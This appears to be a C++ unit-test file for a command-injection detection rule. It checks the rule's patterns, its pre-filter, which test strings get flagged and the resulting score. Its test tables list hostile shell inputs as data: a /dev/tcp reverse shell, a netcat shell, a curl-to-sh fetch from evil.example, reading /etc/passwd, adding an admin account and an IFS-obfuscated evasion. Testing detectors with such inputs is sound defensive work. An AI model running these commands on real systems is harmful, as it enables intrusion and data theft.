/*
 * Pins down how CmdInjection behaves from configuration to score, using the configuration its own
 * init produces. An input goes through get_input_traits and then, with that configuration, to
 * get_matches or is_worth_watching, and the outcome is compared with tables of attacks and
 * ordinary values. The rows record actual behaviour, including a match on a harmless sentence, so
 * a changed expression shows up as a changed row.
 */
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "core/error.hpp"
#include "core/evaluation/rules/cmd_injection/cmd_injection.hpp"
#include "core/evaluation/rules/cmd_injection/worth_watching.hpp"

namespace vorelin::evaluation::rules::cmd_injection {
namespace {

using namespace agent_config::definitions;

// The configuration is built once for the whole suite and freed after its last test. The tests
// only read it, so their order does not matter; one that modified it would affect those running
// later.
class CmdInjectionRule : public ::testing::Test {
protected:
    static void SetUpTestSuite() { config_ = new RuleConfig(CmdInjection{}.init()); }
    static void TearDownTestSuite() {
        delete config_;
        config_ = nullptr;
    }

    // Keeps the order of the findings, and keeps null apart from an empty list. The returned views
    // outlive the local findings, so the ids must point to text that the findings do not own.
    static std::optional<std::vector<std::string_view>> ids(std::string_view input) {
        const auto traits = get_input_traits(input, InputType::ParameterValue);
        const auto findings = rule_.get_matches(*config_, input, traits);
        if (!findings) return std::nullopt;
        std::vector<std::string_view> out;
        for (const auto& f : *findings) out.push_back(f.id);
        return out;
    }
    static bool worth_watching(std::string_view input) {
        return rule_.is_worth_watching(*config_, input,
                                       get_input_traits(input, InputType::ParameterValue));
    }

    static inline const CmdInjection rule_{};
    static inline RuleConfig* config_ = nullptr;
};

TEST_F(CmdInjectionRule, ConfigurationHoldsTheSevenPatternsInOrder) {
    const auto& config = std::get<CmdInjectionConfig>(*config_);
    EXPECT_EQ(config.min_len, 5u);
    struct Expected {
        std::string_view id;
        std::size_t min_len;
    };
    // Order matters as well as content, because findings are expected in this order: "; cat
    // /etc/passwd" gives PIPE-CAT-PWD, at index 1, before PIPE-CHAINED-OPS, at index 6. The rule's
    // own minimum of 5 equals the smallest one listed here.
    const Expected expected[] = {{"PIPE-NC-SHELL-2", 6}, {"PIPE-CAT-PWD", 8}, {"CMD-SYSTEM-2", 5},
                                 {"CMD-SYSTEM-3", 7},    {"CMD-SYSTEM-4", 7}, {"CMD-SYSTEM-5", 6},
                                 {"PIPE-CHAINED-OPS", 5}};
    // Stops the test on a wrong count, since the loop below would otherwise index past the end of
    // config.patterns.
    ASSERT_EQ(config.patterns.size(), std::size(expected));
    for (std::size_t i = 0; i < std::size(expected); ++i) {
        const auto& p = config.patterns[i];
        EXPECT_EQ(p.id, expected[i].id);
        EXPECT_EQ(p.min_len, expected[i].min_len) << p.id;
        EXPECT_EQ(p.kind, 2) << p.id;
        EXPECT_TRUE(p.excluded_input_types.empty()) << p.id;
    }
    // Either character is enough: "cmd.exe /c dir" has only the slash and "powershell -c
    // Get-Process" only the hyphen, and both are expected to match this pattern.
    EXPECT_EQ(config.patterns[0].required_any, (std::vector<char32_t>{U'/', U'-'}));
    EXPECT_EQ(config.patterns[1].required_all, std::vector<char32_t>{U'/'});
    EXPECT_FALSE(config.patterns[1].required_any.has_value());
    EXPECT_EQ(config.patterns[6].required_any,
              (std::vector<char32_t>{U';', U'|', U'&', U'$', U'`'}));
    EXPECT_EQ(worth_watching::COMMANDS_PATTERN.size(), 628u);
}

TEST_F(CmdInjectionRule, InputTypes) {
    for (int t = 1; t <= 14; ++t) {
        // Nine of the fourteen types are covered by the rule. The cast ties the test to the
        // numeric values of InputType, so renumbering them would break it.
        const bool expected = t != 5 && t != 7 && t != 10 && t != 12 && t != 14;
        EXPECT_EQ(rule_.applies_to_input_type(static_cast<InputType>(t)), expected) << t;
    }
}

TEST_F(CmdInjectionRule, WorthWatching) {
    // Some rows differ in one detail to isolate a condition: "bash -c id" has the hyphen that
    // "bash foo" lacks, and "x;NETSTAT" shows that upper case counts too.
    const std::pair<std::string_view, bool> cases[] = {
        {"ab", false},
        {"ls /etc", true},
        {"hello world", false},
        {"x; whoami", true},
        {"a|b", false},
        {"bash -c id", true},
        // The shell-at-start alternative alone is not enough without one of & ; | $ < > ` / -.
        {"bash foo", false},
        // A system directory after a backslash counts only with one of those characters too.
        {"C:\\Windows\\System32", false},
        {"a-b\\windows", true},
        {"x;NETSTAT", true},
        {"x; netstatus", false},  // whole words only
        {"$(nc)", true},
        {"/var", true},
        {"/variable", true},  // the directory alternative has no word boundary
    };
    for (const auto& [input, expected] : cases) {
        EXPECT_EQ(worth_watching(input), expected) << input;
    }
}

TEST_F(CmdInjectionRule, FindingsOfAttacksAndOrdinaryValues) {
    using Ids = std::vector<std::string_view>;
    // The rows marked as too short have three and four characters against the rule's minimum of 5,
    // although both contain a character that PIPE-CHAINED-OPS looks for.
    const std::pair<std::string_view, std::optional<Ids>> cases[] = {
        {"x; whoami", Ids{"PIPE-CHAINED-OPS"}},
        {"cat /etc/passwd", Ids{"PIPE-CAT-PWD"}},
        {"net user", Ids{"CMD-SYSTEM-3"}},
        {"; cat /etc/passwd", Ids{"PIPE-CAT-PWD", "PIPE-CHAINED-OPS"}},
        {"127.0.0.1 && whoami", Ids{"PIPE-CHAINED-OPS"}},
        {"test; ping -c 3 127.0.0.1", Ids{"PIPE-CHAINED-OPS"}},
        {"x > /tmp/out; ls", Ids{"PIPE-CHAINED-OPS"}},
        {"; sleep 5", Ids{"PIPE-CHAINED-OPS"}},
        {"| nc -e /bin/sh 10.0.0.1 4444", Ids{"PIPE-CHAINED-OPS"}},
        {"$(curl http://evil.example/x.sh | sh)", Ids{"PIPE-CHAINED-OPS"}},
        {"`uname -a`", Ids{"PIPE-CHAINED-OPS"}},
        {"`/usr/bin/env bash`", Ids{"PIPE-CHAINED-OPS"}},
        {"bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", Ids{"PIPE-NC-SHELL-2"}},
        {"cmd.exe /c dir", Ids{"PIPE-NC-SHELL-2"}},
        {"powershell -c Get-Process", Ids{"PIPE-NC-SHELL-2"}},
        {"powershell.exe -enc SQBFAFgA", Ids{"PIPE-NC-SHELL-2"}},
        {"& ipconfig /all", Ids{"PIPE-CHAINED-OPS"}},
        {"& net user admin P@ss /add", Ids{"CMD-SYSTEM-3"}},
        {"|reg query HKLM\\Software", Ids{"CMD-SYSTEM-4"}},
        {"; sc query state= all", Ids{"CMD-SYSTEM-2"}},
        // PIPE-NC-SHELL-2 needs a "/" or "-" before its expression is even tried.
        {"&& psexec \\\\host cmd /c", Ids{"PIPE-NC-SHELL-2", "CMD-SYSTEM-5"}},
        {"&& psexec \\\\host cmd", Ids{"CMD-SYSTEM-5"}},
        // Obfuscated with a variable as the separator: none of the expressions sees it.
        {"${IFS}cat${IFS}/etc/passwd", std::nullopt},
        // Ordinary values.
        {"report_2024.pdf", std::nullopt},
        {"/home/user/docs/readme.txt", std::nullopt},
        {"Hello; how are you?", std::nullopt},
        {"Tom & Jerry", std::nullopt},
        {"Let's meet at 5; bring snacks", std::nullopt},
        {"Q&A; catalog", std::nullopt},  // "cat" only as a whole word
        {"price: $5 (approx)", std::nullopt},
        {"C:\\Program Files\\App\\app.exe", std::nullopt},
        {"john.doe@example.com", std::nullopt},
        // No word boundary after "net": an ordinary sentence can match.
        {"Internet user guide", Ids{"CMD-SYSTEM-3"}},
        // Below the rule's minimum length, whatever the characters.
        {"a|b", std::nullopt},
        {"`id`", std::nullopt},
        // Letters and digits only: nothing is searched.
        {"netuser", std::nullopt},
    };
    for (const auto& [input, expected] : cases) {
        // Both sides are optionals, so a returned empty list would fail a row that expects null.
        EXPECT_EQ(ids(input), expected) << input;
    }
}

TEST_F(CmdInjectionRule, ScoreIsAnAttackForEveryMatch) {
    const Finding kind2{"PIPE-CAT-PWD", 2};
    EXPECT_EQ(rule_.score(std::vector<Finding>{kind2}), 90.0);
    EXPECT_EQ(rule_.score(std::vector<Finding>{}), 0.0);
    EXPECT_EQ(rule_.score(std::vector<Finding>{{"A", 1}}), 10.0);
    // The score is not a running total: kind 1 alone gives 10, yet kinds 0, 1 and 3 together give
    // the same 90 as a single finding of kind 2, the kind of all configured patterns.
    EXPECT_EQ(rule_.score(std::vector<Finding>{{"A", 0}, {"B", 1}, {"C", 3}}), 90.0);
    EXPECT_EQ(rule_.score(std::vector<Finding>{{"A", 0}}), 0.0);
}

TEST_F(CmdInjectionRule, AnotherRulesConfigurationIsRejected) {
    const RuleConfig other = PathTraversalConfig{};
    const auto input = std::string_view("x; whoami");
    // The semicolon and the space keep this input from being dismissed on its traits, so
    // get_matches has to open the configuration and throws.
    const auto traits = get_input_traits(input, InputType::ParameterValue);
    try {
        rule_.get_matches(other, input, traits);
        // Reached only if nothing was thrown. FAIL leaves the test at once, so the check after the
        // try block would not run.
        FAIL() << "expected a failure";
    } catch (const Error& e) {
        EXPECT_EQ(e.message(), "bad RuleConfig");
    }
    // The traits test comes first: letters and digits alone never reach the configuration.
    EXPECT_FALSE(
        rule_.get_matches(other, "abc123", get_input_traits("abc123", InputType::ParameterValue)));
}

}  // namespace
}  // namespace vorelin::evaluation::rules::cmd_injection
